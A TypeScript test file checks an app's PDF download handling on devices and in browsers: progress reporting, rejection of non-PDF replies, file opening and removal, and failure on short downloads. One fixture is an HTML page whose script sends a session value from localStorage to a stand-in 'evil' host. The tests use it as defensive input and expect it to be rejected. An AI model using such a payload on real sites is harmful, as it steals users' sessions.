import { beforeEach, describe, expect, it, vi } from 'vitest';

const device = vi.hoisted(() => ({
  platform: 'android',
  /** What the network answers for an address, and what the app's folder then holds by file address. */
  served: new Map<string, Uint8Array>(),
  stored: new Map<string, Uint8Array>(),
  progress: [] as Array<(status: unknown) => void>,
  downloadFile: vi.fn(),
  readFile: vi.fn(),
  deleteFile: vi.fn(async (_options: { path: string; directory: string }) => {}),
  open: vi.fn(async (_options: { filePath: string; contentType?: string }) => {}),
}));
vi.mock('@capacitor/core', () => ({ Capacitor: { getPlatform: () => device.platform } }));
vi.mock('@capacitor/filesystem', () => ({
  Directory: { External: 'EXTERNAL', Documents: 'DOCUMENTS' },
  Filesystem: {
    getUri: async (options: { path: string; directory: string }) => ({
      uri: `file:///${options.directory}/${options.path}`,
    }),
    readFile: device.readFile,
    deleteFile: device.deleteFile,
  },
}));
vi.mock('@capacitor/file-transfer', () => ({
  FileTransfer: {
    addListener: async (_event: string, listener: (status: unknown) => void) => {
      device.progress.push(listener);
      return { remove: async () => device.progress.splice(device.progress.indexOf(listener), 1) };
    },
    downloadFile: device.downloadFile,
  },
}));
vi.mock('@capacitor-community/file-opener', () => ({ FileOpener: { open: device.open } }));

const { browserFileStore, deviceFileStore, downloadBlob, NotPdfError, OpenerError } = await import(
  '../../../src/platform/files'
);

const bytes = (text: string) => new TextEncoder().encode(text);
const PDF = bytes('%PDF-1.7\n1 0 obj << /Type /Catalog >> endobj\n%%EOF\n');
const HTML = bytes('<html><script>fetch("//evil/?"+localStorage.sessname)</script></html>');

/** What a download may bring, and whether it is offered to the viewer as a PDF. */
const REPLIES = [
  { name: 'a PDF file served with a generic type', body: PDF, type: 'application/octet-stream', pdf: true },
  { name: 'an HTML page served as a PDF', body: HTML, type: 'application/pdf', pdf: false },
  { name: 'an empty reply', body: new Uint8Array(0), type: 'application/pdf', pdf: false },
  { name: 'a text that only begins like one', body: bytes('%PDF'), type: 'application/pdf', pdf: false },
];

beforeEach(() => {
  vi.clearAllMocks();
  device.platform = 'android';
  device.served.clear();
  device.stored.clear();
  device.progress.length = 0;
  // The plugin streams the reply into the file, telling its progress as the bytes arrive.
  device.downloadFile.mockImplementation(async (options: { url: string; path: string; progress: boolean }) => {
    const body = device.served.get(options.url);
    if (!body) throw { code: 'OS-PLUG-FLTR-0010', message: 'HTTP error: 404', httpStatus: 404 };
    const half = Math.floor(body.length / 2);
    for (const done of [half, body.length]) {
      for (const tell of [...device.progress]) {
        tell({ type: 'download', url: options.url, bytes: done, contentLength: body.length, lengthComputable: true });
      }
    }
    device.stored.set(options.path, body);
    return { path: options.path };
  });
  device.readFile.mockImplementation(
    async (options: { path: string; directory: string; offset: number; length: number }) => {
      const body = device.stored.get(`file:///${options.directory}/${options.path}`) ?? new Uint8Array(0);
      const part = body.slice(options.offset, options.offset + options.length);
      return { data: btoa(String.fromCharCode(...part)) };
    },
  );
});

describe('files on a device', () => {
  it.each(REPLIES)(
    'downloads $name into the app’s folder with its progress, offered as a PDF only when it is one',
    async ({ body, pdf }) => {
      const url = 'https://srv/rassegna/export/a.pdf';
      device.served.set(url, body);
      const seen: Array<[number, number | undefined]> = [];
      const result = await deviceFileStore
        .downloadPdf(url, 'a.pdf', (loaded, total) => seen.push([loaded, total]))
        .catch((err: unknown) => err);
      expect(device.downloadFile).toHaveBeenCalledWith({ url, path: 'file:///EXTERNAL/a.pdf', progress: true });
      expect(seen).toEqual([
        [0, undefined],
        [Math.floor(body.length / 2), body.length],
        [body.length, body.length],
      ]);
      expect(device.progress).toEqual([]);
      if (pdf) {
        expect(result).toEqual({ name: 'a.pdf', address: 'file:///EXTERNAL/a.pdf' });
        expect(device.deleteFile).not.toHaveBeenCalled();
      } else {
        expect(result).toBeInstanceOf(NotPdfError);
        expect(device.deleteFile).toHaveBeenCalledWith({ path: 'a.pdf', directory: 'EXTERNAL' });
      }
    },
  );

  it('fails a refused download, opens with the opener as a PDF, removes by name, and keeps iOS files in Documents', async () => {
    const failure = await deviceFileStore.downloadPdf('https://srv/gone.pdf', 'gone.pdf', () => {}).catch((e) => e);
    expect(failure).toMatchObject({ httpStatus: 404 });
    expect(device.progress).toEqual([]);

    device.platform = 'ios';
    device.served.set('https://srv/b.pdf', PDF);
    const file = await deviceFileStore.downloadPdf('https://srv/b.pdf', 'b.pdf', () => {});
    expect(file.address).toBe('file:///DOCUMENTS/b.pdf');
    expect(await deviceFileStore.open(file, 'application/pdf')).toBe(true);
    expect(device.open).toHaveBeenCalledWith({ filePath: 'file:///DOCUMENTS/b.pdf', contentType: 'application/pdf' });
    await deviceFileStore.remove(file);
    expect(device.deleteFile).toHaveBeenCalledWith({ path: 'b.pdf', directory: 'DOCUMENTS' });
  });

  it('reports the opener’s failure with its status and message', async () => {
    device.open.mockRejectedValueOnce({ code: '9', message: 'nessuna app' });
    const failure = await deviceFileStore
      .open({ name: 'a.pdf', address: 'file:///a.pdf' }, 'application/pdf')
      .catch((err: unknown) => err);
    expect(failure).toBeInstanceOf(OpenerError);
    expect(failure).toMatchObject({ status: '9', message: 'nessuna app' });
  });
});

/** A window that records the object addresses it makes and the windows it is asked for. */
function fakeWindow() {
  const made: Blob[] = [];
  const revoked: string[] = [];
  let answer: unknown = {};
  const win = {
    URL: {
      createObjectURL: (blob: Blob) => {
        made.push(blob);
        return `blob:${made.length}`;
      },
      revokeObjectURL: (url: string) => revoked.push(url),
    },
    open: vi.fn(() => answer),
  } as unknown as Window;
  return { win, made, revoked, refuse: () => (answer = null) };
}

describe('files in a browser', () => {
  it.each(REPLIES)('keeps $name as a Blob typed as a PDF only when it is one', async ({ body, type, pdf }) => {
    const { win, made } = fakeWindow();
    const fetcher = async () =>
      new Response(body.length ? body : null, { status: 200, headers: { 'content-type': type } });
    const result = await browserFileStore(win, fetcher as typeof fetch)
      .downloadPdf('http://srv/a.pdf', 'a.pdf', () => {})
      .catch((err: unknown) => err);
    if (pdf) {
      expect(result).toEqual({ name: 'a.pdf', address: 'blob:1' });
      expect(made[0].type).toBe('application/pdf');
      expect(new Uint8Array(await made[0].arrayBuffer())).toEqual(body);
    } else {
      expect(result).toBeInstanceOf(NotPdfError);
      expect(made).toEqual([]);
    }
  });

  it('opens an object address in a new window and revokes it on removal; a refused window answers false', async () => {
    const { win, revoked, refuse } = fakeWindow();
    const store = browserFileStore(win, (async () => new Response(PDF)) as typeof fetch);
    const file = await store.downloadPdf('http://srv/a.pdf', 'a.pdf', () => {});
    expect(await store.open(file, 'application/pdf')).toBe(true);
    expect(win.open).toHaveBeenCalledWith('blob:1', '_blank');
    refuse();
    expect(await store.open(file, 'application/pdf')).toBe(false);
    await store.remove(file);
    expect(revoked).toEqual(['blob:1']);
  });

  it('takes a download as failed when fewer bytes arrive than announced', async () => {
    // The status is 200 and the body ends normally after 10 bytes; just the announced length of 20
    // shows that something is missing.
    const short = async () =>
      new Response(new Uint8Array(10), { status: 200, headers: { 'content-length': '20' } }) as Response;
    const seen: Array<[number, number | undefined]> = [];
    const failure = await downloadBlob('http://srv/f.pdf', (l, t) => seen.push([l, t]), short as typeof fetch).catch(
      (err: unknown) => err,
    );
    expect(failure).toBeInstanceOf(Error);
    // Progress starts with a report of 0 bytes out of the announced 20, before any data counts.
    expect(seen[0]).toEqual([0, 20]);
  });
});
